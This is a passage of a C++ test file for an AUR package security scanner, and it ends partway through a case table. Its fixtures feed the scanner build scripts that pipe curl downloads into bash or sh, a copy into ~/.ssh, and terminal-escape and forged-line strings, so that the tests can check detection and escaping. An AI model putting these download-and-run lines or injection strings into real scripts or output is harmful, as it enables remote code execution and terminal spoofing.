#include <gtest/gtest.h>
#include <sys/stat.h>

#include <functional>
#include <map>
#include <new>
#include <regex>

#include <spdlog/sinks/base_sink.h>
#include <spdlog/sinks/null_sink.h>

#include "app/run.hpp"
#include "console_capture.hpp"
#include "platform/log.hpp"
#include "scanner_world.hpp"
#include "text/utf8.hpp"
#include "namespaces.hpp"

namespace rezedevi {
namespace {
namespace fs = std::filesystem;
using testing::ScanWorld;
using Lines = std::vector<std::string>;

// Log lines into the stream the console writes to, as in production.
class StreamSink final : public spdlog::sinks::base_sink<std::mutex> {
public:
    explicit StreamSink(std::FILE* file) : file_(file) {}

protected:
    // base_sink calls this with its mutex held. The flush after each message moves the line into
    // the memory buffer at once. The FILE is borrowed, so the sink must be replaced before the
    // Stream that owns it is destroyed.
    void sink_it_(const spdlog::details::log_msg& msg) override {
        spdlog::memory_buf_t line;
        formatter_->format(msg, line);
        std::fwrite(line.data(), 1, line.size(), file_);
        std::fflush(file_);
    }
    void flush_() override { std::fflush(file_); }

private:
    std::FILE* file_;
};

// An in-memory FILE from open_memstream. The C library stores the buffer's address and length in
// data_ and size_ at a flush or close, so they are current only after one. Copying is deleted
// because the FILE keeps the addresses of these two members, and a copy would close and free the
// same buffer again.
class Stream {
public:
    Stream() : file_(::open_memstream(&data_, &size_)) {}
    Stream(const Stream&) = delete;
    Stream& operator=(const Stream&) = delete;
    // fclose comes first: it writes what is pending and may move the buffer, whose final address
    // is then in data_. That memory belongs to the caller, hence the free.
    ~Stream() {
        std::fclose(file_);
        std::free(data_);
    }
    std::FILE* file() const { return file_; }
    // Without the flush, data_ and size_ could lag behind what was written. Taking the length from
    // size_ keeps NUL bytes in the output.
    std::string text() const {
        std::fflush(file_);
        return std::string(data_, size_);
    }

private:
    // Declared before file_ because members are initialised in declaration order: these
    // initialisers must have run before open_memstream is given the two addresses, or they could
    // overwrite what it stored.
    char* data_ = nullptr;
    std::size_t size_ = 0;
    std::FILE* file_;
};

struct Outcome {
    int status = -1;
    std::string out;  // console and log lines
    Lines lines;      // of `out`, time stamps and configuration log lines removed
    std::string err;
};

class AppTest : public ::testing::Test {
protected:
    // The log sink outlives the fixture, so a null sink is left behind and later log lines cannot
    // reach a closed stream.
    ~AppTest() override { log::set_sink(std::make_shared<spdlog::sinks::null_sink_mt>()); }

    // Makes one complete run with fresh output streams. An `env` given by the caller replaces the
    // default map, so NO_COLOR is then unset unless the caller names it. HOME is added with
    // emplace, which keeps a HOME the caller has set. `options` is read at call time, so a test
    // changes it before the call.
    Outcome run(Lines args, std::map<std::string, std::string> env = {{"NO_COLOR", "1"}}) {
        Stream out, err;
        log::set_sink(std::make_shared<StreamSink>(out.file()));
        env.emplace("HOME", home.string());
        app::World w;
        w.env = [env](const char* name) -> std::optional<std::string> {
            const auto it = env.find(name);
            return it == env.end() ? std::nullopt : std::optional(it->second);
        };
        w.database_home = [] { return std::nullopt; };
        w.scanner = options;
        w.hook_dir = hooks;
        w.out = out.file();
        w.err = err.file();
        args.insert(args.begin(), "rezedevi");
        Outcome outcome;
        outcome.status = app::run(args, w);
        // Must happen before `out` goes out of scope, since the previous sink still holds its
        // FILE.
        log::set_sink(std::make_shared<spdlog::sinks::null_sink_mt>());
        outcome.out = out.text();
        outcome.err = err.text();
        // Configuration log lines are dropped here, so expected lists need not depend on whether a
        // run logs any. They stay in `outcome.out`.
        for (auto& line : testing::lines_without_stamps(outcome.out)) {
            if (line.find(" rezedevi::config: ") == std::string::npos)
                outcome.lines.push_back(line);
        }
        return outcome;
    }

    ScanWorld world;
    ScannerOptions options = world.options();
    fs::path home = world.dir() / "home";
    // Only a path at this point: tests that install the hook create the directory, and one failure
    // case relies on its absence.
    fs::path hooks = world.dir() / "hooks";
};

// Logged when the three feeds are downloaded and turn out empty. A later run that finds the stored
// cache logs a single line in their place, so these fit a run without a usable cache.
const Lines fetched = {
    "INFO rezedevi::ioc_fetcher: 0 IOCs von Atomic Arch Gist geladen",
    "INFO rezedevi::ioc_fetcher: 0 suspicious Pakete von AUR RPC",
    "INFO rezedevi::ioc_fetcher: 0 Einträge von Community Blocklist",
};

Lines concat(std::initializer_list<Lines> parts) {
    Lines all;
    for (const Lines& part : parts) all.insert(all.end(), part.begin(), part.end());
    return all;
}

TEST_F(AppTest, ScanPrintsBannerLogLinesReportAndWithJsonTheStatusLineLast) {
    world.add_aur_package("hello-tool", testing::clean_pkgbuild(),
                          "https://github.com/example/hello-tool");
    const Outcome plain = run({"scan", "hello-tool"});
    EXPECT_EQ(plain.status, 0) << plain.err;
    EXPECT_EQ(plain.err, "");
    EXPECT_EQ(plain.lines,
              concat({{"🔍 Scanne hello-tool", "INFO rezedevi::scanner: Scanne Paket: hello-tool"},
                      fetched,
                      {"🟢 hello-tool (96/100) - SICHER"}}));

    // The first scan left its IOC cache on disk, so this run does not fetch the feeds.
    const Outcome json = run({"scan", "--json", "hello-tool"});
    EXPECT_EQ(json.status, 0) << json.err;
    Lines expected = plain.lines;
    // The plain output has six lines: banner, scanner log, three feed lines, report. The cache
    // line takes index 2, the feed lines at 3 and 4 are erased and the status line is appended,
    // which makes five.
    expected[2] = "INFO rezedevi::ioc_fetcher: 0 IOCs aus Cache geladen";
    expected.erase(expected.begin() + 3, expected.begin() + 5);
    expected.push_back(R"({"score":96,"status":"Safe"})");
    EXPECT_EQ(json.lines, expected);
    // The list of lines has lost the line ends, so the raw output must show that the status line
    // ends with a newline and nothing follows it.
    EXPECT_TRUE(json.out.ends_with("\n{\"score\":96,\"status\":\"Safe\"}\n")) << json.out;
}

// The build script's comment holds real control bytes: ESC [2J clears a screen, and ESC ]0; up to
// BEL sets a window title. They must come out as visible text while the program's own colours
// still work.
TEST_F(AppTest, APkgbuildCannotPutAnEscapeSequenceOnTheTerminal) {
    world.add_aur_package("esc", testing::clean_pkgbuild() +
                                     "prepare() {\n  cp k ~/.ssh/ # \x1b[2J\x1b]0;x\x07\n}\n");
    // This map replaces the default one, so NO_COLOR is absent and colours are forced although the
    // output is no terminal.
    const Outcome styled = run({"scan", "esc", "--json"}, {{"CLICOLOR_FORCE", "1"}});
    EXPECT_EQ(styled.status, 0) << styled.err;
    // Every ESC left belongs to a colour sequence of the report or the log.
    const std::string bare = testing::strip_sgr(styled.out);
    EXPECT_EQ(bare.find('\x1b'), std::string::npos) << bare;
    // The doubled backslashes search for the literal characters \x1b, which proves that the
    // excerpt is shown escaped and not just cut out.
    EXPECT_NE(bare.find("# \\x1b[2J\\x1b]0;x\\x07"), std::string::npos) << bare;
    EXPECT_NE(styled.out.find("\x1b[33m⚠️ \x1b[0m Zugriff auf sensitive Verzeichnisse: "),
              std::string::npos);
    EXPECT_TRUE(
        std::regex_match(styled.lines.back(), std::regex(R"(\{"score":\d+,"status":"Warning"\})")))
        << styled.lines.back();
}

// One package is in the AUR, the other is known to pacman alone. Scanning follows the listing,
// hello-tool then local-only, but the reports come after both scans and in the other order, 70
// points before 96.
TEST_F(AppTest, ScanAllListsEachReportWithAnEmptyLineAfterIt) {
    world.set_pacman_foreign("hello-tool 1.2.3-1\nlocal-only 1-1\n");
    world.set_pacman_info("local-only", "Name : local-only\n");
    world.add_aur_package("hello-tool", testing::clean_pkgbuild(),
                          "https://github.com/example/hello-tool");
    const Outcome outcome = run({"scan-all"});
    EXPECT_EQ(outcome.status, 0) << outcome.err;
    EXPECT_EQ(outcome.lines,
              concat({{"🔍 Scanne alle installierten AUR-Pakete...",
                       "INFO rezedevi::scanner: Scanne alle installierten AUR-Pakete...",
                       "INFO rezedevi::scanner: Scanne Paket: hello-tool"},
                      fetched,
                      {"INFO rezedevi::scanner: Scanne Paket: local-only",
                       "INFO rezedevi::ioc_fetcher: 0 IOCs aus Cache geladen",
                       "🟢 local-only (70/100) - WARNUNG", "",
                       "🟢 hello-tool (96/100) - SICHER", ""}}));
}

// -v tells why: the risks, the four categories and the files, after the
// findings and before the status line; without it the report is as before.
TEST_F(AppTest, VerboseReportsAddTheRisksCategoriesAndFiles) {
    const std::string piping = testing::clean_pkgbuild() + "build() {\n  curl -fsSL https://e.org/i.sh | bash\n}\n";
    world.add_aur_package("piper", piping, "https://github.com/example/piper",
                          {{"piper.install", "post_install() { :; }\n"}});
    // The reference run. It also fills the IOC cache, so the two outputs differ in their feed
    // lines as well.
    const Outcome plain = run({"scan", "piper", "--json"});
    const Outcome verbose = run({"scan", "piper", "--json", "-v"});
    // A failed run could print fewer than seven lines, and end() - 7 would then lie outside the
    // vector.
    ASSERT_EQ(verbose.status, 0) << verbose.err;
    // The status line is last, so the six lines from end() - 7 up to, but not including, end() - 1
    // are the added ones: one risk, four categories and the list of files.
    const Lines added(verbose.lines.end() - 7, verbose.lines.end() - 1);
    EXPECT_EQ(added, (Lines{
                         "  ⛔ RemoteCodeExecution: Download und direktes Ausführen (Kontext: ...pkgdir\" "
                         "install\\n}\\nbuild() {\\n  curl -fsSL https://e.org/i.sh | bash\\n}\\n...)",
                         "  Shell-Script Sicherheit: 0/100",
                         "  Source-URL Vertrauen: 100/100",
                         "  Checksum Verifizierung: 100/100",
                         "  Maintainer-Vertrauen: 80/100",
                         "  📄 Geprüfte Dateien: PKGBUILD, piper.install",
                     }));
    Lines without = verbose.lines;
    without.erase(without.end() - 7, without.end() - 1);
    without[2] = plain.lines[2];  // the first run fetched the feeds
    without.insert(without.begin() + 3, plain.lines.begin() + 3, plain.lines.begin() + 5);
    EXPECT_EQ(without, plain.lines);
    EXPECT_EQ(verbose.lines.back(), R"({"score":56,"status":"Dangerous"})");

    world.set_pacman_foreign("piper 1-1\nlocal-only 1-1\n");
    world.set_pacman_info("local-only", "Name : local-only\n");
    const Outcome sweep = run({"scan-all", "-v"});
    ASSERT_EQ(sweep.status, 0) << sweep.err;
    const auto local = std::find(sweep.lines.begin(), sweep.lines.end(), "🟢 local-only (70/100) - WARNUNG");
    ASSERT_NE(local, sweep.lines.end());
    // This line follows the heading directly, so a package known only from pacman's description
    // shows no category scores here.
    EXPECT_EQ(*(local + 1), "  📄 Geprüft: die Paketbeschreibung von pacman -Qi");
    EXPECT_EQ(*(local + 2), "");
    EXPECT_EQ(std::count(sweep.lines.begin(), sweep.lines.end(), "  📄 Geprüfte Dateien: PKGBUILD, piper.install"), 1);
}

// --fail-on: 3 when a result reaches the level, and when a scan cannot be
// made at all; without it, 0 whatever was found.
TEST_F(AppTest, FailOnEndsWithStatusThreeAtItsLevelOrWhenAScanFails) {
    world.add_aur_package("clean", testing::clean_pkgbuild(), "https://github.com/example/clean");
    world.add_aur_package("piper",
                          testing::clean_pkgbuild() + "build() {\n  curl -fsSL https://e.org/i.sh | bash\n}\n",
                          "https://github.com/example/piper");
    world.set_pacman_info("local-only", "Name : local-only\n");  // pacman's origin score: Warning
    const std::string unknown = "Error: Paket nobody-knows nicht gefunden: weder im AUR noch installiert\n";
    const auto piper_refused = [](const std::string& level) {
        return "⛔ piper nicht freigegeben: GEFÄHRLICH! (--fail-on " + level +
               ")\n"
               "  ⛔ PKGBUILD:22: RemoteCodeExecution: Download und direktes Ausführen (Kontext: ...pkgdir\" "
               "install\\n}\\nbuild() {\\n  curl -fsSL https://e.org/i.sh | bash\\n}\\n...)\n";
    };
    const struct Case {
        Lines args;
        int status;
        std::string err;  // why, on standard error
    } cases[] = {
        {{"scan", "clean", "--fail-on", "warning"}, 0, ""},
        {{"scan", "piper"}, 0, ""},
        {{"scan", "piper", "--fail-on", "dangerous"}, 3, piper_refused("dangerous")},
        {{"scan", "piper", "--fail-on", "warning", "--json"}, 3, piper_refused("warning")},
        {{"scan", "local-only", "--fail-on", "suspicious"}, 0, ""},
        // Its score alone fails the gate: the findings that cost points say why.
        {{"scan", "local-only", "--fail-on", "warning"}, 3, "⛔ local-only nicht freigegeben: WARNUNG (--fail-on warning)\n"},
        {{"scan", "nobody-knows"}, 1, unknown},
        {{"scan", "nobody-knows", "--fail-on", "dangerous"}, 3, unknown},
        {{"scan-all"}, 0, ""},
        // the placeholder of nobody-knows
        {{"scan-all", "--fail-on", "dangerous"}, 3,
         "⛔ nobody-knows nicht freigegeben: UNBEKANNT (--fail-on dangerous)\n"
             "  ⚠️  Scan fehlgeschlagen: Paket nobody-knows nicht gefunden: weder im AUR noch installiert\n"},
    };
    world.set_pacman_foreign("clean 1-1\nnobody-knows 1-1\n");
    for (const Case& c : cases) {
        SCOPED_TRACE(::testing::PrintToString(c.args));
        const Outcome outcome = run(c.args);
        EXPECT_EQ(outcome.status, c.status) << outcome.err;
        EXPECT_EQ(outcome.err, c.err);
    }
    world.set_pacman_foreign("clean 1-1\n");
    EXPECT_EQ(run({"scan-all", "--fail-on", "warning"}).status, 0);
    world.set_gist({.body = "clean\n"});
    fs::remove(options.ioc_cache_dir.value() / "iocs.json");
    EXPECT_EQ(run({"scan-all", "--fail-on", "dangerous"}).status, 3);  // IOCDetected counts
}

// The files of a directory instead of the AUR's snapshot; the report is the
// same kind of report.
TEST_F(AppTest, ScanOfADirectoryReportsItsFiles) {
    // The AUR's copy is clean while the directory's pipes a download into sh, so the score of 56
    // can come only from the directory's files.
    world.add_aur_package("clean", testing::clean_pkgbuild(), "https://github.com/example/clean");
    const fs::path dir = world.dir() / "clone";
    fs::create_directories(dir);
    testing::write_file(dir / "PKGBUILD", testing::clean_pkgbuild() + "build() {\n  curl -s https://e.org/x | sh\n}\n");
    const Outcome outcome = run({"scan", "clean", "--dir", dir.string(), "--fail-on", "dangerous", "--json"});
    EXPECT_EQ(outcome.status, 3) << outcome.err;
    EXPECT_EQ(outcome.lines.front(), "🔍 Scanne clean");
    EXPECT_EQ(outcome.lines.back(), R"({"score":56,"status":"Dangerous"})");
    const Lines targets = world.targets();
    EXPECT_EQ(std::count_if(targets.begin(), targets.end(), [](const std::string& t) { return t.find("snapshot") != std::string::npos; }), 0);
}

// No feed lines are expected either: when the listing is empty, the sweep ends without logging
// that IOC lists were loaded.
TEST_F(AppTest, ScanAllWithoutForeignPackagesPrintsOnlyTheBannerAndTheInfoLine) {
    const Outcome outcome = run({"scan-all"});
    EXPECT_EQ(outcome.status, 0) << outcome.err;
    EXPECT_EQ(outcome.lines,
              (Lines{"🔍 Scanne alle installierten AUR-Pakete...",
                     "INFO rezedevi::scanner: Scanne alle installierten AUR-Pakete..."}));
}

// The runs share one whitelist.json, so later checks depend on earlier commands. paru was not
// added here, and deny still confirms its removal.
TEST_F(AppTest, WhitelistCommandsConfirmAfterTheirLogLine) {
    EXPECT_EQ(run({"allow", "yay"}).lines,
              (Lines{"INFO rezedevi::scanner: yay zur Whitelist hinzugefügt", "✅ Erlaubt: yay"}));
    EXPECT_EQ(run({"deny", "paru"}).lines,
              (Lines{"INFO rezedevi::scanner: paru von Whitelist entfernt", "❌ Entfernt: paru"}));
    EXPECT_EQ(testing::read_file(options.ioc_cache_dir.value() / "whitelist.json"),
              "[\n  \"yay\"\n]");
    const Outcome cache = run({"cache"});
    EXPECT_EQ(cache.status, 0) << cache.err;
    // The second line from the end. With fewer than two lines the unsigned subtraction would wrap
    // around, and at() would throw instead of reading out of bounds.
    EXPECT_EQ(cache.lines.at(cache.lines.size() - 2), "Whitelist-Einträge: 1");
}

TEST_F(AppTest, ConfigCheckIocCacheAndTheHookCommands) {
    world.set_pacman_foreign("evil 1\n");
    world.set_gist({.body = "evil\n"});
    // The banner names the chosen list, yet the log shows all three feeds being loaded. A threat
    // that is found leaves the status at 0.
    const Outcome check = run({"check-ioc", "--list=atomicarch"});
    EXPECT_EQ(check.status, 0) << check.err;
    EXPECT_EQ(
        check.lines,
        (Lines{"🛡️ Prüfe IOC-Listen: atomicarch",
               "INFO rezedevi::ioc_fetcher: 1 IOCs von Atomic Arch Gist geladen", fetched[1],
               fetched[2], "⚠️  Bedrohungen gefunden: 1",
               "  🔴 evil - MaliciousBuildScript: Atomic Arch Supply Chain Attack (Critical)"}));

    const Outcome config = run({"config"});
    EXPECT_EQ(config.lines,
              (Lines{"⚙️  RezedEVI Konfiguration",
                     "Config-Path: " + (home / ".config/rezedevi/config.toml").string(),
                     "Cache-Path: " + options.ioc_cache_dir->string()}));

    // install-hook does not create this directory; when it is missing, the command fails, as a row
    // further down shows.
    fs::create_directories(hooks);
    EXPECT_EQ(run({"install-hook"}).lines.back(), "✅ ALPM-Hook installiert");
    EXPECT_TRUE(fs::exists(hooks / "rezedevi-pre-install.hook"));
    EXPECT_EQ(run({"remove-hook"}).lines.back(), "❌ ALPM-Hook entfernt");
    EXPECT_FALSE(fs::exists(hooks / "rezedevi-pre-install.hook"));
}

// With the option unset, the cache path is derived from HOME and ends in rezedevi twice. The
// config command alone is enough to create it.
TEST_F(AppTest, WithoutAnIocCacheDirectoryOfItsOwnTheRunUsesThePerUserOne) {
    options.ioc_cache_dir.reset();
    const Outcome outcome = run({"config"});
    EXPECT_EQ(outcome.lines.back(), "Cache-Path: " + (home / ".cache/rezedevi/rezedevi").string());
    EXPECT_TRUE(fs::is_directory(home / ".cache/rezedevi/rezedevi"));
}

TEST_F(AppTest, AFailureKeepsWhatWasPrintedThenReportsTheErrorWithStatusOne) {
    const fs::path cache = options.ioc_cache_dir.value();
    const std::string damaged_cache =
        "Error: Konnte Cache nicht parsen\n\nCaused by:\n    0: " + (cache / "iocs.json").string() +
        ": beschädigt; die Datei zu löschen ist gefahrlos, der nächste Lauf lädt die IOC-Listen neu\n"
        "    1: entry 0: expected a JSON object\n";
    const std::string unwritable_whitelist = "Error: Konnte Whitelist nicht schreiben\n\nCaused by:\n    " +
                                             (cache / ".whitelist.json.lock").string() +
                                             ": Is a directory (os error 21)\n";
    const struct Case {
        const char* name;
        Lines args;
        std::function<void(ScannerOptions&)> setup;
        Lines lines;
        std::string err;
    } cases[] = {
        {"scan whose IOC retrieval fails",
         {"scan", "foo"},
         [&](ScannerOptions&) {
             fs::create_directories(cache);
             testing::write_file(cache / "iocs.json", "[1]");
         },
         {"🔍 Scanne foo", "INFO rezedevi::scanner: Scanne Paket: foo"},
         damaged_cache},
        {"scan without pacman",
         {"scan", "foo"},
         [](ScannerOptions& o) { o.pacman = "rezedevi-no-such-pacman"; },
         concat({{"🔍 Scanne foo", "INFO rezedevi::scanner: Scanne Paket: foo"}, fetched}),
         "Error: Konnte pacman nicht ausführen\n\nCaused by:\n    No such file or directory (os "
         "error 2)\n"},
        {"scan-all whose listing fails",
         {"scan-all"},
         [&](ScannerOptions&) { world.set_pacman_foreign("", 3); },
         {"🔍 Scanne alle installierten AUR-Pakete...",
          "INFO rezedevi::scanner: Scanne alle installierten AUR-Pakete..."},
         "Error: pacman -Qm fehlgeschlagen\n"},
        {"check-ioc whose listing fails",
         {"check-ioc"},
         [&](ScannerOptions&) { world.set_pacman_foreign("", 3); },
         concat({{"🛡️ Prüfe IOC-Listen: all"}, fetched}),
         "Error: pacman -Qm fehlgeschlagen\n"},
        // A directory in the lock file's place stops the write, for root too.
        {"allow whose whitelist cannot be written",
         {"allow", "foo"},
         [&](ScannerOptions&) { fs::create_directories(cache / ".whitelist.json.lock"); },
         {},
         unwritable_whitelist},
        {"deny whose whitelist cannot be written",
         {"deny", "foo"},
         [&](ScannerOptions&) { fs::create_directories(cache / ".whitelist.json.lock"); },
         {},
         unwritable_whitelist},
        {"cache whose IOC retrieval fails",
         {"cache"},
         [&](ScannerOptions&) {
             fs::create_directories(cache);
             testing::write_file(cache / "iocs.json", "[1]");
         },
         {"=== RezedEVI Cache Status ==="},
         damaged_cache},
        {"a whitelist that cannot be read stops every command",
         {"config"},
         [&](ScannerOptions&) {
             fs::create_directories(cache);
             testing::write_file(cache / "whitelist.json", "[\"\xff\"]");
         },
         {},
         "Error: Konnte Whitelist nicht lesen\n\nCaused by:\n    " + (cache / "whitelist.json").string() +
             ": kein gültiges UTF-8\n"},
        {"install-hook into a missing directory",
         {"install-hook"},
         [](ScannerOptions&) {},
         {},
         "Error: Konnte ALPM Hook nicht erstellen: das Hook-Verzeichnis fehlt\n\nCaused by:\n    " +
             (world.dir() / "hooks").string() + " ist kein Verzeichnis (ist pacman installiert?)\n"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        fs::remove_all(cache);
        world.set_pacman_foreign("");
        options = world.options();
        c.setup(options);
        const Outcome outcome = run(c.args);
        EXPECT_EQ(outcome.status, 1);
        EXPECT_EQ(outcome.lines, c.lines);
        EXPECT_EQ(outcome.err, c.err);
        EXPECT_EQ(outcome.out.find("Error"), std::string::npos) << outcome.out;
    }
}

// Every error about a file names it, as text, and says what can be done
// where the program knows (the cache may be deleted; the configuration
// corrected or deleted; the hook needs root).
TEST_F(AppTest, EveryErrorAboutAFileNamesIt) {
    const fs::path cache = options.ioc_cache_dir.value();
    const fs::path config = home / ".config/rezedevi/config.toml";
    const auto stale = [](const fs::path& path) {
        fs::last_write_time(path, fs::file_time_type::clock::now() - std::chrono::hours(2));
    };
    const struct Case {
        const char* name;
        Lines args;
        std::function<void()> setup;
        std::string named, said;  // the file, and what is said about it
    } cases[] = {
        {"a configuration key missing", {"cache"},
         [&] { testing::write_file(config, "notify_desktop = true\n"); }, config.string(),
         "`config_path` fehlt. Korrigiere die Datei und prüfe sie mit `rezedevi config`, oder lösche "
         "sie, um die Standardwerte zurückzubekommen"},
        {"a configuration that is not UTF-8", {"config"},
         [&] { testing::write_file(config, "config_path = \"\xff\"\n"); }, config.string(),
         "kein gültiges UTF-8"},
        {"a configuration directory that cannot be made", {"config"},
         [&] {
             fs::remove_all(home / ".config");
             testing::write_file(home / ".config", "");
         },
         (home / ".config/rezedevi").string(), "Konnte Konfiguration nicht speichern"},
        {"a damaged cache", {"cache"},
         [&] { testing::write_file(cache / "iocs.json", "[{]"); }, (cache / "iocs.json").string(),
         "die Datei zu löschen ist gefahrlos"},
        {"a cache that cannot be written", {"cache"},
         [&] {
             fs::create_directories(cache / "iocs.json");
             stale(cache / "iocs.json");
         },
         (cache / "iocs.json").string(), "Konnte Cache nicht schreiben"},
        {"a whitelist that cannot be read", {"config"},
         [&] { testing::write_file(cache / "whitelist.json", "[\"\xff\"]"); },
         (cache / "whitelist.json").string(), "Konnte Whitelist nicht lesen"},
        {"a whitelist that cannot be written", {"allow", "x"},
         [&] { fs::create_directories(cache / ".whitelist.json.lock"); },
         (cache / ".whitelist.json.lock").string(), "Konnte Whitelist nicht schreiben"},
        {"a hook that cannot be written", {"install-hook"},
         [&] { fs::create_directories(hooks / "rezedevi-pre-install.hook"); },
         (hooks / "rezedevi-pre-install.hook").string(),
         "Konnte ALPM Hook nicht erstellen (Root-Rechte nötig)"},
        {"a hook that cannot be removed", {"remove-hook"},
         [&] { fs::create_directories(hooks / "rezedevi-check.sh"); },
         (hooks / "rezedevi-check.sh").string(), "Konnte Hook-Script nicht entfernen"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        fs::remove_all(home);
        fs::remove_all(cache);
        fs::remove_all(hooks);
        fs::create_directories(config.parent_path());
        fs::create_directories(cache);
        fs::create_directories(hooks);
        ASSERT_EQ(run({"config"}).status, 0);
        c.setup();
        const Outcome outcome = run(c.args);
        EXPECT_EQ(outcome.status, 1);
        EXPECT_NE(outcome.err.find(c.named + ":"), std::string::npos) << outcome.err;
        EXPECT_NE(outcome.err.find(c.said), std::string::npos) << outcome.err;
        EXPECT_TRUE(outcome.err.starts_with("Error: ")) << outcome.err;
    }
}

// A FIFO, a device or a file far too large in the place of one of the three
// stored files is never read from. In place of config.toml or whitelist.json
// it is refused at once, naming the file. iocs.json is only a copy of the
// feeds: whatever the time of the thing in its place, the feeds are fetched
// and the link or FIFO is replaced by the new file (a directory cannot be).
TEST_F(AppTest, OnlyRegularFilesOfABoundedSizeAreRead) {
    const fs::path cache = options.ioc_cache_dir.value();
    const fs::path config = home / ".config/rezedevi/config.toml";
    const auto fifo = [](const fs::path& path) { ASSERT_EQ(::mkfifo(path.c_str(), 0600), 0) << path; };
    const auto zero = [](const fs::path& path) { fs::create_symlink("/dev/zero", path); };
    const auto directory = [](const fs::path& path) { fs::create_directory(path); };
    const auto sized = [](std::uintmax_t bytes) {
        return [bytes](const fs::path& path) {
            testing::write_file(path, "");
            fs::resize_file(path, bytes);  // sparse: costs no disk
        };
    };
    const struct Case {
        const char* name;
        fs::path file;
        std::function<void(const fs::path&)> make;
        Lines args;
        std::string outer, detail;
    } cases[] = {
        {"config.toml a FIFO", config, fifo, {"config"}, "Konnte Konfiguration nicht lesen",
         "keine reguläre Datei, sondern eine FIFO"},
        {"config.toml /dev/zero", config, zero, {"config"}, "Konnte Konfiguration nicht lesen",
         "keine reguläre Datei, sondern ein Gerät"},
        {"config.toml over 1 MiB", config, sized((1 << 20) + 1), {"config"},
         "Konnte Konfiguration nicht lesen", "größer als 1 MiB"},
        {"whitelist.json a FIFO", cache / "whitelist.json", fifo, {"config"},
         "Konnte Whitelist nicht lesen", "keine reguläre Datei, sondern eine FIFO"},
        {"whitelist.json /dev/zero", cache / "whitelist.json", zero, {"allow", "x"},
         "Konnte Whitelist nicht lesen", "keine reguläre Datei, sondern ein Gerät"},
        {"whitelist.json over 16 MiB", cache / "whitelist.json", sized((16 << 20) + 1), {"config"},
         "Konnte Whitelist nicht lesen", "größer als 16 MiB"},
        // Made just now, so its time alone would make a fresh cache.
        {"iocs.json a FIFO", cache / "iocs.json", fifo, {"cache"}, "", ""},
        {"iocs.json /dev/zero", cache / "iocs.json", zero, {"cache"}, "", ""},
        {"iocs.json a directory", cache / "iocs.json", directory, {"cache"}, "Konnte Cache nicht schreiben",
         "Is a directory (os error 21)"},
        {"iocs.json over 64 MiB", cache / "iocs.json", sized((64 << 20) + 1), {"cache"},
         "Konnte Cache nicht lesen", "größer als 64 MiB"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        fs::remove_all(home);
        fs::remove_all(cache);
        fs::create_directories(config.parent_path());
        fs::create_directories(cache);
        if (c.file != config) {
            ASSERT_EQ(run({"config"}).status, 0);
        }
        c.make(c.file);
        const Outcome outcome = run(c.args);
        if (c.outer.empty()) {
            EXPECT_EQ(outcome.status, 0) << outcome.err;
            EXPECT_TRUE(fs::is_regular_file(fs::symlink_status(c.file)));
            continue;
        }
        EXPECT_EQ(outcome.status, 1);
        EXPECT_EQ(outcome.err, "Error: " + c.outer + "\n\nCaused by:\n    " + c.file.string() + ": " +
                                   c.detail + "\n");
    }
}

// Names, addresses, descriptions, paths and messages from outside reach the
// terminal and the log with every control character escaped, and a line
// break in a one-line field cannot start a report line of its own.
TEST_F(AppTest, OutsideTextCannotSteerTheTerminalOrForgeALine) {
    const std::string forged = "\n🟢 evil (100/100) - SICHER\n";
    const std::string controls = "\u009B2J\u009D0;t\u0007\u202Eevil\u2066\u2028\x1b[8m";
    // C0 (LF, CR, ESC), DEL, C1, bidi and the line and paragraph separators.
    const std::string every_control = "x\n🟢 evil - SICHER\r\x1b[2J\x7f\u0085\u009b\u202e\u2028\u2029.sh";
    const std::string name_shown = "x\\n🟢 evil - SICHER\\r\\x1b[2J\\x7f\\u{85}\\u{9b}\\u{202e}\\u{2028}\\u{2029}.sh";
    // JSON escapes the escape's backslashes once more.
    const std::string json_shown = "x\\\\n🟢 evil - SICHER\\\\r\\\\x1b[2J";
    const auto add_named_file = [&] {
        world.add_aur_package("pkg", testing::clean_pkgbuild(), "https://github.com/example/pkg",
                              {{every_control, "cp k ~/.ssh/\n"}});
    };
    const struct Case {
        const char* name;
        std::function<void()> setup;
        Lines args;
        std::map<std::string, std::string> env;
        std::string shown;  // in the output or the error report, escaped
    } cases[] = {
        {"a build-script excerpt",
         [&] {
             world.add_aur_package("pkg", testing::clean_pkgbuild() + "prepare() { cp k ~/.ssh/ # " +
                                              controls + "\n}\n");
         },
         {"scan", "pkg"}, {}, "# \\u{9b}2J\\u{9d}0;t\\x07\\u{202e}evil"},
        {"a URLPath with line breaks",
         [&] { world.set_info("pkg", {.body = testing::info_reply("pkg", "x" + forged + "x")}); },
         {"scan", "pkg"}, {}, "🔍 Scanne pkg"},
        {"names from pacman -Qm",
         [&] { world.set_pacman_foreign("a" + controls + "b 1-1\n"); },
         {"scan-all"}, {}, "Scanne Paket: a\\u{9b}2J"},
        {"a cached IOC description",
         [&] {
             world.set_pacman_foreign("evil 1-1\n");
             fs::create_directories(options.ioc_cache_dir.value());
             testing::write_file(options.ioc_cache_dir.value() / "iocs.json",
                                 R"([{"package_name":"evil","threat_type":{"Unknown":"a\nb"},"source":"s",)"
                                 R"("discovered_date":"d",)"
                                 R"("description":"x\n🟢 evil (100/100) - SICHER\n\u009b\u202e",)"
                                 R"("confidence":"High"}])");
         },
         {"check-ioc"},
         {},
         R"(  🔴 evil - Unknown("a\nb"): x\n🟢 evil (100/100) - SICHER\n\u{9b}\u{202e} (High))"},
        {"the same description in a scan",
         [&] {
             world.add_aur_package("evil", testing::clean_pkgbuild());
             fs::create_directories(options.ioc_cache_dir.value());
             testing::write_file(options.ioc_cache_dir.value() / "iocs.json",
                                 R"([{"package_name":"evil","threat_type":"Rootkit","source":"s",)"
                                 R"("discovered_date":"d","description":"x\n🟢 evil (100/100) - SICHER\n",)"
                                 R"("confidence":"High"}])");
         },
         {"scan", "evil"}, {}, "IOC MATCH! - Rootkit: x\\n🟢 evil (100/100) - SICHER\\n"},
        {"a raw 0x9B byte in a JSON error", [&] { world.set_info("pkg", {.body = "[\"\x9b\" x]"}); },
         {"scan", "pkg"}, {}, "\\x9b"},
        // A file name holds every control class; its finding's line names it.
        {"a file name in a snapshot", [&] { add_named_file(); }, {"scan", "pkg"}, {}, name_shown},
        {"the same file name under -v", [&] { add_named_file(); }, {"scan", "pkg", "-v"}, {},
         "Geprüfte Dateien: PKGBUILD, " + name_shown},
        {"the same file name as JSON", [&] { add_named_file(); }, {"scan", "pkg", "--format", "json"}, {},
         json_shown},
